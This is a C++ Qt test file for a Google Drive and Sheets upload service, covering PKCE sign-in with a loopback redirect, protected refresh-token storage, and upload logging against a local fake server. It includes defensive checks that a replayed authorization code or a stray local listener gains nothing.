/*
 * Tests GoogleDriveService against a fake Google service on 127.0.0.1. Covered: the browser
 * sign-in with PKCE and a loopback redirect listener, the refresh token stored through platform
 * data protection in a preferences file, and session restore. Uploads find or create a Drive
 * folder, send the clip as multipart media, share it and append a spreadsheet log row. Transport
 * rules on redirects and endpoint schemes are checked too. Before each test, init reopens the
 * preferences with no stored token and starts a new fake, so requests, files and sheet rows start
 * empty.
 */
#include "core/errors/app_error.h"
#include "core/platform/data_protection.h"
#include "core/platform/installation_config.h"
#include "core/platform/preferences_store.h"
#include "app/wiring/core_providers.h"
#include "features/library/domain/recording.h"
#include "features/sync/data/google_authorized_client.h"
#include "features/sync/data/google_drive_service.h"
#include "features/sync/data/windows_dpapi_token_store.h"
#include "app/wiring/sync_providers.h"
#include "support/fake_google_service.h"
#include "support/run_task.h"
#include "support/temp_profile.h"

#include <QCryptographicHash>
#include <QFile>
#include <QJsonDocument>
#include <QRegularExpression>
#include <QTcpServer>
#include <QTest>

using namespace corvanta;
using Browser = test::FakeGoogleService::Browser;

namespace {

// The refresh token the fake hands out in the code exchange. The sign-in test reads it back from
// the store, and the restore test finds it in the refresh form.
const QString refreshToken = QStringLiteral("1//refresh-token");
// The exact Drive search text the service sends to find its upload folder by name and type,
// leaving out trashed items. sheetQuery below does the same for the log spreadsheet.
const QString folderQuery =
    QStringLiteral("name = 'Corvanta Packing Videos' and mimeType = 'application/vnd.google-apps.folder' and trashed = false");
const QString sheetQuery = QStringLiteral(
    "name = 'Corvanta Packing Video Log' and mimeType = 'application/vnd.google-apps.spreadsheet' and trashed = false");
// Every signed-out call is expected to fail with exactly this message.
const QString notSignedIn = QStringLiteral("กรุณาเข้าสู่ระบบ Google ก่อนอัปโหลด");

// Runs the task to its end and returns the message of the AppError it throws. A task that succeeds
// yields a marker text, so a comparison with an expected message fails. Any other exception passes
// through to the test.
template <class T>
QString failureOf(QCoro::Task<T> task) {
    try {
        test::runTask(std::move(task));
    } catch (const AppError& error) {
        return error.message();
    }
    return QStringLiteral("<no failure>");
}

bool portIsFree(quint16 port) {
    QTcpServer probe;
    return probe.listen(QHostAddress::LocalHost, port);
}

} // namespace

class TestGoogleDriveService : public QObject {
    Q_OBJECT

    test::TempProfile m_profile;
    std::shared_ptr<PreferencesStore> m_preferences;
    std::unique_ptr<test::FakeGoogleService> m_google;

    // Makes a new store over the same preferences on each call. Reading through it therefore shows
    // what was persisted, not what one store kept in memory.
    std::shared_ptr<WindowsDpapiTokenStore> tokenStore() {
        return std::make_shared<WindowsDpapiTokenStore>(m_preferences, DataProtection::createForPlatform());
    }
    std::unique_ptr<GoogleDriveService> service(Browser browser = Browser::consent) {
        return std::make_unique<GoogleDriveService>(tokenStore(), m_google->options(browser));
    }
    // A completed sign-in with the fake's request log cleared afterwards, so route lists in a test
    // start with the test's own requests. The spreadsheet made during sign-in stays in the fake.
    std::unique_ptr<GoogleDriveService> signedIn() {
        auto google = service();
        test::runTask(google->signIn());
        m_google->clearRequests();
        return google;
    }
    // The raw text stored under the store's key, that is the protected form rather than the token
    // itself.
    std::optional<QString> storedValue() const { return m_preferences->getString(WindowsDpapiTokenStore::storageKey); }

    // Writes size bytes of a fixed pattern, byte i being (7i + i/251) mod 256. For example, byte
    // 251 is (1757 + 1) mod 256 = 222. The returned name is the full path, and the file is closed
    // when QFile goes out of scope.
    QString writeClip(const QString& name, qint64 size) {
        QFile file(m_profile.file(name));
        if (!file.open(QIODevice::WriteOnly)) qFatal("cannot write the clip");
        QByteArray bytes(size, Qt::Uninitialized);
        for (qint64 i = 0; i < size; ++i) bytes[i] = static_cast<char>((i * 7 + i / 251) & 0xFF);
        file.write(bytes);
        return file.fileName();
    }

    // A fixed recording whose finish time carries 250 ms and whose weight has no unit. The upload
    // test expects these as a timestamp with milliseconds and as 2.0 kg in the log row.
    Recording recording(const QString& localPath) {
        Recording r;
        r.uuid = QStringLiteral("6f1c2a9e-0000-4000-8000-00000000abcd");
        r.trackingNumber = QStringLiteral("TH0123456789");
        r.orderNumber = QStringLiteral("ORD-77");
        r.fileName = QStringLiteral("TH0123456789_20261215_101500.mp4");
        r.localPath = localPath;
        r.finishedAt = QDateTime(QDate(2026, 12, 15), QTime(10, 15, 30, 250));
        r.weightValue = 2.0;
        return r;
    }

private Q_SLOTS:
    // Runs before every test. The same prefs.ini is reopened with the token key removed, so each
    // test starts with nothing stored. A new fake starts with no requests, files or sheets.
    void init() {
        m_preferences = test::runTask(PreferencesStore::open(m_profile.file(QStringLiteral("prefs.ini"))));
        test::runTask(m_preferences->remove(WindowsDpapiTokenStore::storageKey));
        m_google = std::make_unique<test::FakeGoogleService>();
    }

    // --- Sign-in ---

    void signInRunsTheBrowserFlowAndStoresTheTokenProtected() {
        auto google = service();
        test::runTask(google->signIn());
        QVERIFY(google->isSignedIn());

        // The browser is opened once, at the fake's authorization path, with exactly these query
        // names in this order.
        QCOMPARE(m_google->openedAddresses.size(), 1);
        const QUrl opened = m_google->openedAddresses.first();
        QCOMPARE(opened.path(), QStringLiteral("/o/oauth2/v2/auth"));
        const auto asked = QUrlQuery(opened).queryItems(QUrl::FullyDecoded);
        QStringList names;
        for (const auto& item : asked) names << item.first;
        QCOMPARE(names, (QStringList{"client_id", "redirect_uri", "response_type", "scope", "access_type", "prompt", "state",
                                     "code_challenge", "code_challenge_method"}));
        const QUrlQuery query(opened);
        auto value = [&](const char* name) { return query.queryItemValue(QLatin1String(name), QUrl::FullyDecoded); };
        QCOMPARE(value("client_id"), QStringLiteral("station-client.apps.googleusercontent.com"));
        const QString redirectUri = value("redirect_uri");
        // The address the listener is on, never "localhost" (which may go to [::1]), with an
        // unguessable path.
        QVERIFY2(QRegularExpression(QStringLiteral("^http://127\\.0\\.0\\.1:[1-9][0-9]*/[A-Za-z0-9_-]{43}$")).match(redirectUri).hasMatch(),
                 qPrintable(redirectUri));
        QCOMPARE(value("response_type"), QStringLiteral("code"));
        QCOMPARE(value("scope"), QStringLiteral("https://www.googleapis.com/auth/drive.file https://www.googleapis.com/auth/spreadsheets"));
        QCOMPARE(value("access_type"), QStringLiteral("offline"));
        QCOMPARE(value("prompt"), QStringLiteral("consent"));
        // The state must be at least 22 URL-safe characters, and 22 base64url characters carry 22
        // × 6 = 132 bits.
        const QString state = value("state");
        QVERIFY2(QRegularExpression(QStringLiteral("^[A-Za-z0-9_-]{22,}$")).match(state).hasMatch(),
                 "state: URL-safe, at least 128 bits");

        // The browser got the fixed page.
        QVERIFY(test::waitUntil([&] { return m_google->redirectPageStatus.has_value(); }));
        // The fake's browser reads the redirect page on its own connection, which may end after
        // signIn has returned, hence the wait above.
        QCOMPARE(*m_google->redirectPageStatus, 200);
        QCOMPARE(m_google->redirectPageType, QByteArray("text/html; charset=utf-8"));
        QCOMPARE(QString::fromUtf8(m_google->redirectPage),
                 QStringLiteral("<html><body><h2>ยืนยันตัวตนสำเร็จ</h2><p>กลับไปที่ Corvanta ได้เลย</p></body></html>"));
        // Fails if the station's redirect listener still holds its port after signIn ends.
        QVERIFY2(portIsFree(QUrl(redirectUri).port()), "the listener is closed after sign-in");

        // The code exchange, then the spreadsheet found or created with its title row.
        QCOMPARE(m_google->routes(), (QStringList{"POST /token", "GET /drive/v3/files", "POST /v4/spreadsheets",
                                                  "PUT /v4/spreadsheets/sheet-1/values/Sheet1%21A1"}));
        const test::RecordedRequest exchange = m_google->requests().at(0); // a copy: more requests follow
        QCOMPARE(exchange.headers.value("content-type"), QByteArray("application/x-www-form-urlencoded"));
        // The verifier is taken from the sixth field and then the whole form is compared at once,
        // so its position and every other field are checked as well.
        const QString verifier = exchange.form().value(5).second;
        QCOMPARE(exchange.form(), (QList<QPair<QString, QString>>{
                                      {"client_id", "station-client.apps.googleusercontent.com"},
                                      {"client_secret", "station-secret"},
                                      {"code", m_google->authorizationCode},
                                      {"grant_type", "authorization_code"},
                                      {"redirect_uri", redirectUri},
                                      {"code_verifier", verifier}}));
        // PKCE S256: a fresh verifier of 43 URL-safe characters; the request carried its digest only.
        QVERIFY2(QRegularExpression(QStringLiteral("^[A-Za-z0-9_-]{43}$")).match(verifier).hasMatch(), qPrintable(verifier));
        // mid(1) drops the path's leading slash, so the verifier must differ from both random
        // values carried in the authorization address.
        QVERIFY(verifier != state && verifier != QUrl(redirectUri).path().mid(1));
        QCOMPARE(value("code_challenge_method"), QStringLiteral("S256"));
        // The challenge is recomputed here: SHA-256 of the verifier's ASCII bytes, base64url
        // without padding, so 32 bytes give 43 characters.
        QCOMPARE(value("code_challenge"),
                 QString::fromLatin1(QCryptographicHash::hash(verifier.toLatin1(), QCryptographicHash::Sha256)
                                         .toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals)));
        QVERIFY(!opened.toString().contains(verifier));
        // Whoever caught the code cannot use it without the verifier.
        QNetworkAccessManager thief;
        // A separate network client replays the first five form fields, the captured code
        // included, straight to the fake's token endpoint. An empty verifier leaves the
        // code_verifier field out entirely.
        auto exchangeWith = [&](const QString& stolenVerifier) {
            QList<QPair<QString, QString>> fields = exchange.form().mid(0, 5);
            if (!stolenVerifier.isEmpty()) fields.append({QStringLiteral("code_verifier"), stolenVerifier});
            return test::runTask(postForm(thief, m_google->options().tokenEndpoint, fields));
        };
        // With no verifier at all, the fake answers 400.
        QCOMPARE(exchangeWith({}).status, 400);
        // The wrong verifier differs from the real one only in its first character: A becomes B,
        // and anything else becomes A.
        const HttpAnswer guessed = exchangeWith(QString(verifier).replace(0, 1, verifier.at(0) == u'A' ? u'B' : u'A'));
        QCOMPARE(guessed.status, 400);
        QVERIFY(guessed.body.contains("Invalid code verifier."));
        QCOMPARE(exchangeWith(verifier).status, 200); // the check refuses only a wrong verifier
        // Requests 1 to 3 follow the exchange. The log spreadsheet is searched by name with the
        // new access token, then created, then given its title row with RAW input.
        const auto& search = m_google->requests().at(1);
        QCOMPARE(search.query, (QList<QPair<QString, QString>>{{"q", sheetQuery}, {"spaces", "drive"}, {"fields", "files(id)"}}));
        QCOMPARE(search.headers.value("authorization"), QByteArray("Bearer ya29.first-access"));
        QCOMPARE(m_google->requests().at(2).body, QByteArray(R"({"properties":{"title":"Corvanta Packing Video Log"}})"));
        QCOMPARE(m_google->requests().at(3).query, (QList<QPair<QString, QString>>{{"valueInputOption", "RAW"}}));
        // sheetRows maps a spreadsheet id to its rows. Row 0 is the title row of 10 columns, and
        // its first and last texts are checked.
        const QJsonArray titles = m_google->sheetRows.value(QStringLiteral("sheet-1")).value(0);
        QCOMPARE(titles.size(), 10);
        QCOMPARE(titles.at(0).toString(), QStringLiteral("วันที่และเวลา"));
        QCOMPARE(titles.at(9).toString(), QStringLiteral("รับคืนสินค้า"));

        // Only the protected form is stored, and it opens to the refresh token.
        QVERIFY(storedValue().has_value());
        // The plain token must not appear in the stored text, yet a fresh store decodes that text
        // back to it.
        QVERIFY(!storedValue()->contains(refreshToken));
        QCOMPARE(test::runTask(tokenStore()->read()), std::optional<QString>(refreshToken));
    }

    // tokenStatus 0 leaves the fake's normal token answer in place. The three browser cases end
    // before any token request, so their route list is empty, while the others show exactly one
    // POST /token.
    void signInFailures_data() {
        QTest::addColumn<int>("browser");
        QTest::addColumn<int>("tokenStatus"); // 0: the fake's own answer
        QTest::addColumn<QByteArray>("tokenBody");
        QTest::addColumn<QString>("message");
        QTest::addColumn<QStringList>("routes");
        const QStringList exchanged{"POST /token"};
        QTest::newRow("consent refused") << int(Browser::refuse) << 0 << QByteArray()
                                         << QStringLiteral("Google ปฏิเสธการเข้าสู่ระบบ: access_denied") << QStringList();
        QTest::newRow("empty code") << int(Browser::emptyCode) << 0 << QByteArray()
                                    << QStringLiteral("Google ไม่ส่งรหัสยืนยันกลับมา") << QStringList();
        QTest::newRow("browser cannot open") << int(Browser::cannotOpen) << 0 << QByteArray()
                                             << QStringLiteral("ไม่สามารถเปิดเบราว์เซอร์เพื่อเข้าสู่ระบบ Google ได้") << QStringList();
        // The message is taken from error_description when present, else from error, else a fixed
        // text. The fixed text also covers a body that is not JSON.
        QTest::newRow("error description") << int(Browser::consent) << 400
                                           << QByteArray(R"({"error":"invalid_grant","error_description":"Bad Request"})")
                                           << QStringLiteral("Bad Request") << exchanged;
        QTest::newRow("error only") << int(Browser::consent) << 401 << QByteArray(R"({"error":"invalid_client"})")
                                    << QStringLiteral("invalid_client") << exchanged;
        QTest::newRow("neither") << int(Browser::consent) << 500 << QByteArray("{}")
                                 << QStringLiteral("Google token exchange ไม่สำเร็จ") << exchanged;
        QTest::newRow("not JSON") << int(Browser::consent) << 502 << QByteArray("<html>Bad Gateway</html>")
                                  << QStringLiteral("Google token exchange ไม่สำเร็จ") << exchanged;
        // A 200 answer lacking refresh_token still fails sign-in, and the test then checks that
        // nothing was stored.
        QTest::newRow("no refresh token") << int(Browser::consent) << 200
                                          << QByteArray(R"({"access_token":"ya29.x","expires_in":3599})")
                                          << QStringLiteral("Google ไม่ส่ง refresh token กลับมา กรุณายืนยันสิทธิ์อีกครั้ง")
                                          << exchanged;
    }

    void signInFailures() {
        QFETCH(int, browser);
        QFETCH(int, tokenStatus);
        QFETCH(QByteArray, tokenBody);
        QFETCH(QString, message);
        QFETCH(QStringList, routes);
        // answerNext replaces only the next matching request's answer, so just the first token
        // exchange gets the injected status and body.
        if (tokenStatus) m_google->answerNext(QStringLiteral("POST"), QStringLiteral("/token"), tokenStatus, tokenBody);
        auto google = service(static_cast<Browser>(browser));
        QCOMPARE(failureOf(google->signIn()), message);
        QCOMPARE(m_google->routes(), routes);
        QVERIFY(!google->isSignedIn());
        QVERIFY2(!storedValue(), "nothing is stored");
        // With cannotOpen no redirect ever reaches the listener, so there is no page to check. In
        // every other case the fake's browser did reach it.
        if (static_cast<Browser>(browser) != Browser::cannotOpen) {
            // The page is the same whatever the redirect held; the port is free again.
            QVERIFY(test::waitUntil([&] { return m_google->redirectPageStatus.has_value(); }));
            QVERIFY(m_google->redirectPage.contains("ยืนยันตัวตนสำเร็จ"));
            // The port is read back from redirect_uri in the one address the browser was asked to
            // open.
            const QUrl redirect(QUrlQuery(m_google->openedAddresses.first()).queryItemValue(QStringLiteral("redirect_uri"), QUrl::FullyDecoded));
            QVERIFY(portIsFree(redirect.port()));
        }
    }

    void requestsOtherThanTheRedirectDoNotEndTheWait() {
        // Another local program may reach the port first: a wrong path gets 404, the right path
        // with a wrong or missing state 400, and the station goes on waiting for the real one.
        auto google = service(Browser::strayFirst);
        test::runTask(google->signIn());
        QVERIFY(google->isSignedIn());
        QCOMPARE(m_google->strayStatuses, (QList<int>{404, 404, 400, 400}));
        QVERIFY(test::waitUntil([&] { return m_google->redirectPageStatus.has_value(); }));
        QCOMPARE(*m_google->redirectPageStatus, 200);
        // The exchange used the fake's real code (form field 2), not anything carried by the stray
        // requests.
        QCOMPARE(m_google->requests().at(0).form().at(2),
                 (QPair<QString, QString>{QStringLiteral("code"), m_google->authorizationCode}));
    }

    void aListenerOnTheIpv6LoopbackGetsNothing() {
        // Another program bound to [::1] on the station's port, as "localhost" may resolve there.
        QTcpServer squatter;
        auto options = m_google->options();
        const auto follow = options.openBrowser;
        options.openBrowser = [&](const QUrl& address) {
            const QUrl redirect(QUrlQuery(address).queryItemValue(QStringLiteral("redirect_uri"), QUrl::FullyDecoded));
            // If [::1] cannot be bound on that port, the wrapper reports that the browser did not
            // open. Sign-in then fails instead of passing without the other listener in place.
            if (!squatter.listen(QHostAddress::LocalHostIPv6, quint16(redirect.port()))) return false;
            return follow(address);
        };
        GoogleDriveService google(tokenStore(), options);
        test::runTask(google.signIn());
        QVERIFY2(squatter.isListening(), "[::1] was bound on the same port");
        QVERIFY(google.isSignedIn());
        QVERIFY(test::waitUntil([&] { return m_google->redirectPageStatus.has_value(); }));
        QVERIFY2(!squatter.hasPendingConnections(), "nothing reached the other listener");
    }

    // Browser::never records the opened address but never follows the redirect, so with a 300 ms
    // limit signIn ends in TimeoutError. Afterwards the port is free and no request has reached
    // the fake.
    void signInTimesOutAndReleasesThePort() {
        auto options = m_google->options(Browser::never);
        options.signInTimeout = std::chrono::milliseconds(300);
        GoogleDriveService google(tokenStore(), options);
        try {
            test::runTask(google.signIn());
            QFAIL("sign-in finished without a redirect");
        } catch (const TimeoutError&) {
        }
        const QUrl redirect(QUrlQuery(m_google->openedAddresses.first()).queryItemValue(QStringLiteral("redirect_uri"), QUrl::FullyDecoded));
        QVERIFY(portIsFree(redirect.port()));
        QVERIFY(m_google->requests().isEmpty());
    }

    // The task is created but not awaited. The check right after shows it has already run up to
    // opening the browser and holds the redirect port while it waits.
    void destroyingTheServiceEndsAWaitingSignIn() {
        auto google = service(Browser::never);
        auto signIn = google->signIn();
        QCOMPARE(m_google->openedAddresses.size(), 1);
        const QUrl redirect(QUrlQuery(m_google->openedAddresses.first()).queryItemValue(QStringLiteral("redirect_uri"), QUrl::FullyDecoded));
        QVERIFY(!portIsFree(redirect.port()));
        // Destroying the service fails the pending task with a fixed message and releases the
        // port.
        google.reset();
        QCOMPARE(failureOf(std::move(signIn)), QStringLiteral("The Google service was closed."));
        QVERIFY(portIsFree(redirect.port()));
    }

    // The lookup after the token exchange answers 500, so signIn reports the backend message. The
    // exchange before it succeeded, so the session and the stored token remain.
    void signInAfterTheSheetFailsKeepsTokenAndSession() {
        m_google->answerNext(QStringLiteral("GET"), QStringLiteral("/drive/v3/files"), 500,
                             R"({"error":{"code":500,"message":"Backend Error"}})");
        auto google = service();
        QVERIFY(failureOf(google->signIn()).contains(QStringLiteral("Backend Error")));
        QVERIFY(google->isSignedIn());
        QVERIFY(storedValue().has_value());
    }

    // --- Restoring, e-mail, sign-out ---

    void restoreRefreshesOnTheFirstRequest() {
        // Here signedIn() only leaves a stored token behind; a new service then restores from it.
        signedIn();
        auto google = service();
        QVERIFY(test::runTask(google->restoreSession()));
        QVERIFY(google->isSignedIn());
        // Restore exchanges the refresh token with the refresh_token grant, then makes one Drive
        // files request carrying the refreshed access token.
        QCOMPARE(m_google->routes(), (QStringList{"POST /token", "GET /drive/v3/files"}));
        QCOMPARE(m_google->requests().at(0).form(),
                 (QList<QPair<QString, QString>>{{"client_id", "station-client.apps.googleusercontent.com"},
                                                 {"client_secret", "station-secret"},
                                                 {"refresh_token", refreshToken},
                                                 {"grant_type", "refresh_token"}}));
        QVERIFY(m_google->requests().at(1).headers.value("authorization").startsWith("Bearer ya29.refreshed-"));
        // The token is fresh now: the next request does not refresh again.
        m_google->clearRequests();
        // Only the about request is sent, and it asks for just the e-mail address field.
        QCOMPARE(test::runTask(google->currentUserEmail()), QStringLiteral("packer@example.com"));
        QCOMPARE(m_google->routes(), QStringList{"GET /drive/v3/about"});
        QCOMPARE(m_google->requests().at(0).query, (QList<QPair<QString, QString>>{{"fields", "user(emailAddress)"}}));
    }

    // Clearing validRefreshTokens makes the fake refuse the stored token. Restore returns false
    // after one token request, and the stored value is left exactly as it was.
    void restoreWithARevokedTokenKeepsIt() {
        signedIn();
        const auto stored = storedValue();
        m_google->validRefreshTokens.clear();
        auto google = service();
        QVERIFY(!test::runTask(google->restoreSession()));
        QVERIFY(!google->isSignedIn());
        QCOMPARE(m_google->routes(), QStringList{"POST /token"});
        QCOMPARE(storedValue(), stored);
    }

    // A value that cannot be unprotected is removed without any network request. The next restore
    // then finds nothing stored and returns false as well.
    void restoreWithADamagedValueRemovesIt() {
        test::runTask(m_preferences->setString(WindowsDpapiTokenStore::storageKey, QStringLiteral("AAAAbroken==")));
        auto google = service();
        QVERIFY(!test::runTask(google->restoreSession()));
        QVERIFY(!storedValue().has_value());
        QVERIFY(m_google->requests().isEmpty());
        QVERIFY(!test::runTask(google->restoreSession())); // nothing stored at all
    }

    // An empty e-mail from the fake gives a fixed message. close ends the session but keeps the
    // stored token. signOut removes the token even when signed out and sends no revocation
    // request.
    void emailFailuresAndSignOut() {
        auto google = signedIn();
        m_google->email.clear();
        QCOMPARE(failureOf(google->currentUserEmail()), QStringLiteral("ไม่สามารถอ่านอีเมลบัญชี Google ที่เข้าสู่ระบบได้"));

        test::runTask(google->close());
        QVERIFY(!google->isSignedIn());
        QVERIFY2(storedValue().has_value(), "close keeps the stored token");
        QCOMPARE(failureOf(google->currentUserEmail()), notSignedIn);
        test::runTask(google->close()); // twice is harmless

        test::runTask(google->signOut()); // while signed out, still removes the token
        QVERIFY(!storedValue().has_value());
        QVERIFY2(!m_google->routes().contains(QStringLiteral("POST /revoke")), "no revocation");
    }

    // --- Upload ---

    void uploadStreamsTheChosenFileAndLogsIt_data() {
        // The compressed file is sent only when the status is compressed and a compressed path is
        // set. Otherwise the original at localPath goes.
        QTest::addColumn<QString>("compressionStatus");
        QTest::addColumn<bool>("hasCompressedPath");
        QTest::addColumn<bool>("sendsCompressed");
        QTest::newRow("compressed") << QStringLiteral("compressed") << true << true;
        QTest::newRow("compressed without a path") << QStringLiteral("compressed") << false << false;
        QTest::newRow("not compressed") << QStringLiteral("none") << true << false;
    }

    void uploadStreamsTheChosenFileAndLogsIt() {
        QFETCH(QString, compressionStatus);
        QFETCH(bool, hasCompressedPath);
        QFETCH(bool, sendsCompressed);
        auto google = signedIn();
        // The original is 300 KiB + 17 bytes and the compressed file 100 KiB + 5, so the sent size
        // shows which file went.
        Recording clip = recording(writeClip(QStringLiteral("original.mp4"), 300 * 1024 + 17));
        const QString compressed = writeClip(QStringLiteral("small.mp4"), 100 * 1024 + 5);
        clip.compressionStatus = fromName(compressionStatus, CompressionStatus::none);
        if (hasCompressedPath) clip.compressedPath = compressed;
        const QString sent = sendsCompressed ? compressed : clip.localPath;
        QFile sentFile(sent);
        QVERIFY(sentFile.open(QIODevice::ReadOnly));
        const QByteArray bytes = sentFile.readAll();

        QList<double> fractions;
        const auto result = test::runTask(google->uploadRecording(clip, QStringLiteral("ร้านดี"), QStringLiteral("Desk 2"),
                                                                  [&](double f) { fractions << f; }));
        // One upload runs six requests: folder search, folder creation because none exists yet,
        // multipart upload, public read permission, log spreadsheet search, and row append.
        // folder-2 and file-3 are the ids the fake gave in this run.
        QCOMPARE(m_google->routes(),
                 (QStringList{"GET /drive/v3/files", "POST /drive/v3/files", "POST /upload/drive/v3/files",
                              "POST /drive/v3/files/file-3/permissions", "GET /drive/v3/files",
                              "POST /v4/spreadsheets/sheet-1/values/Sheet1%21A1:append"}));
        const auto& requests = m_google->requests();
        QCOMPARE(requests.at(0).queryValue(QStringLiteral("q")), folderQuery);
        QCOMPARE(requests.at(1).query, (QList<QPair<QString, QString>>{{"fields", "id"}}));
        QCOMPARE(requests.at(1).body, QByteArray(R"({"mimeType":"application/vnd.google-apps.folder","name":"Corvanta Packing Videos"})"));

        const auto& upload = requests.at(2);
        QCOMPARE(upload.query, (QList<QPair<QString, QString>>{{"fields", "id,webViewLink"}, {"uploadType", "multipart"}}));
        // The multipart body is sent with a declared Content-Length that matches what the fake
        // received.
        QCOMPARE(upload.headers.value("content-length").toLongLong(), upload.bodySize);
        const test::FakeGoogleService::File& file = m_google->files.last();
        QCOMPARE(file.name, clip.fileName);
        QCOMPARE(file.parents, QStringList{"folder-2"});
        // The Drive description ties the file to the recording's uuid.
        QCOMPARE(file.description, QStringLiteral("Corvanta:") + clip.uuid);
        QCOMPARE(file.size, bytes.size());
        QVERIFY2(file.content == bytes, "the media part is the file, byte for byte");
        QVERIFY(upload.body.contains("Content-Type: application/octet-stream\r\n\r\n"));

        QCOMPARE(requests.at(3).body, QByteArray(R"({"role":"reader","type":"anyone"})"));
        QCOMPARE(requests.at(4).queryValue(QStringLiteral("q")), sheetQuery);
        QCOMPARE(requests.at(5).query, (QList<QPair<QString, QString>>{{"valueInputOption", "RAW"}}));

        const QString link = QStringLiteral("https://drive.google.com/file/d/file-3/view?usp=drivesdk");
        // When webViewLink is present, the Drive URL and the share URL are both that link.
        QCOMPARE(result, (GoogleDriveUploadResult{QStringLiteral("file-3"), link, link}));
        const QJsonArray row = m_google->sheetRows.value(QStringLiteral("sheet-1")).last();
        // Compact JSON compares values and types at once. The columns are: finish time with
        // milliseconds, path of the file sent, link, size as a number, order, tracking number,
        // shop, desk, weight with unit, and returned flag.
        QCOMPARE(QJsonDocument(row).toJson(QJsonDocument::Compact),
                 QJsonDocument(QJsonArray{"2026-12-15T10:15:30.250", sent, link, bytes.size(), "ORD-77", "TH0123456789",
                                          "ร้านดี", "Desk 2", "2.0 kg", "ไม่ใช่"})
                     .toJson(QJsonDocument::Compact));
        QVERIFY2(requests.at(5).body.contains(",\"" + link.toUtf8() + "\"," + QByteArray::number(bytes.size()) + ","),
                 "column D goes as a JSON number");

        // One fraction per 64 KiB chunk, rising to the whole file, then the final 1.0.
        const int chunks = int((bytes.size() + 65535) / 65536);
        // chunks is the size divided by 65536, rounded up. Example: the compressed file of 102405
        // bytes gives 2 chunks. Its fractions are 65536/102405 ≈ 0.64, then min(1, 131072/102405)
        // = 1.0, then the final 1.0: three values in all.
        QCOMPARE(fractions.size(), chunks + 1);
        for (int i = 0; i < chunks; ++i)
            QCOMPARE(fractions.at(i), std::min(1.0, double(65536) * (i + 1) / double(bytes.size())));
        QCOMPARE(fractions.last(), 1.0);
    }

    // The weight cell is empty without a weight, and takes kg when no unit is set. It uses the
    // shortest text that reads back as the same double, and small values stay in plain decimal
    // rather than exponent form. The returned column holds one of two fixed texts.
    void rowValues_data() {
        QTest::addColumn<std::optional<double>>("weight");
        QTest::addColumn<std::optional<QString>>("unit");
        QTest::addColumn<std::optional<QString>>("order");
        QTest::addColumn<bool>("returned");
        QTest::addColumn<QString>("weightCell");
        QTest::addColumn<QString>("orderCell");
        QTest::addColumn<QString>("returnedCell");
        QTest::newRow("no weight, no order, returned")
            << std::optional<double>() << std::optional<QString>() << std::optional<QString>() << true << QString()
            << QString() << QStringLiteral("ใช่");
        QTest::newRow("fraction with unit") << std::optional<double>(1.25) << std::optional<QString>("g")
                                            << std::optional<QString>("A1") << false << QStringLiteral("1.25 g")
                                            << QStringLiteral("A1") << QStringLiteral("ไม่ใช่");
        QTest::newRow("shortest round trip") << std::optional<double>(0.1 + 0.2) << std::optional<QString>("kg")
                                             << std::optional<QString>("A1") << false
                                             << QStringLiteral("0.30000000000000004 kg") << QStringLiteral("A1")
                                             << QStringLiteral("ไม่ใช่");
        QTest::newRow("small value stays decimal") << std::optional<double>(0.0001) << std::optional<QString>()
                                                   << std::optional<QString>("A1") << false << QStringLiteral("0.0001 kg")
                                                   << QStringLiteral("A1") << QStringLiteral("ไม่ใช่");
    }

    // Columns read back: 8 weight, 4 order, 9 returned. QTEST compares each one with the data
    // column of that name.
    void rowValues() {
        QFETCH(std::optional<double>, weight);
        QFETCH(std::optional<QString>, unit);
        QFETCH(std::optional<QString>, order);
        QFETCH(bool, returned);
        auto google = signedIn();
        Recording clip = recording(writeClip(QStringLiteral("clip.mp4"), 10));
        clip.weightValue = weight;
        clip.weightUnit = unit;
        clip.orderNumber = order;
        clip.isReturnedProduct = returned;
        test::runTask(google->uploadRecording(clip, QStringLiteral("shop"), QStringLiteral("desk"), {}));
        const QJsonArray row = m_google->sheetRows.value(QStringLiteral("sheet-1")).last();
        QTEST(row.at(8).toString(), "weightCell");
        QTEST(row.at(4).toString(), "orderCell");
        QTEST(row.at(9).toString(), "returnedCell");
    }

    // Without webViewLink the link is built from the file id. A refused share (403) still leaves
    // the upload successful, with the share URL falling back to the same link.
    void linkFallbackShareErrorAndEmptyFile() {
        auto google = signedIn();
        m_google->includeWebViewLink = false;
        m_google->answerNext(QStringLiteral("POST"), QStringLiteral("/drive/v3/files/[^/]+/permissions"), 403,
                             R"({"error":{"code":403,"message":"Sharing is disabled by the domain."}})");
        QList<double> fractions;
        const auto result = test::runTask(google->uploadRecording(recording(writeClip(QStringLiteral("empty.mp4"), 0)),
                                                                  QStringLiteral("s"), QStringLiteral("d"),
                                                                  [&](double f) { fractions << f; }));
        const QString link = QStringLiteral("https://drive.google.com/file/d/%1/view").arg(result.fileId);
        QCOMPARE(result.driveUrl, link);
        QCOMPARE(result.shareUrl, link);
        QCOMPARE(m_google->sheetRows.value(QStringLiteral("sheet-1")).last().at(2).toString(), link);
        QCOMPARE(fractions, QList<double>{1.0}); // an empty file takes no chunk
        QCOMPARE(m_google->files.last().size, 0);

        // The folder found by name is used again, not created twice.
        m_google->clearRequests();
        // Empty shop and desk and no progress callback are accepted. QStringList::contains matches
        // whole strings, so the upload route does not count as a folder creation.
        test::runTask(google->uploadRecording(recording(writeClip(QStringLiteral("again.mp4"), 3)), {}, {}, {}));
        QVERIFY(!m_google->routes().contains(QStringLiteral("POST /drive/v3/files")));
    }

    // path is a pattern for answerNext, as the '.*' in the append row shows. expected lists texts
    // the message must contain: the status, Google's reason and message, or the HTTP reason phrase
    // when the body is empty.
    void uploadFailures_data() {
        QTest::addColumn<QString>("method");
        QTest::addColumn<QString>("path");
        QTest::addColumn<int>("status");
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<QStringList>("expected"); // texts the error must carry
        QTest::newRow("quota") << "POST" << "/upload/drive/v3/files" << 403
                               << QByteArray("{\"error\":{\"code\":403,\"message\":\"The user's Drive storage quota has been exceeded.\","
                                             "\"errors\":[{\"reason\":\"storageQuotaExceeded\"}]}}")
                               << QStringList{"403", "storageQuotaExceeded", "The user's Drive storage quota has been exceeded."};
        QTest::newRow("insufficient storage") << "POST" << "/upload/drive/v3/files" << 507 << QByteArray()
                                              << QStringList{"507", "Insufficient Storage"};
        QTest::newRow("upload without id") << "POST" << "/upload/drive/v3/files" << 200 << QByteArray(R"({"name":"x"})")
                                           << QStringList{"Google Drive ไม่ส่งรหัสไฟล์กลับมา"};
        QTest::newRow("folder without id") << "POST" << "/drive/v3/files" << 200 << QByteArray("{}")
                                           << QStringList{"สร้างโฟลเดอร์ Google Drive ไม่สำเร็จ"};
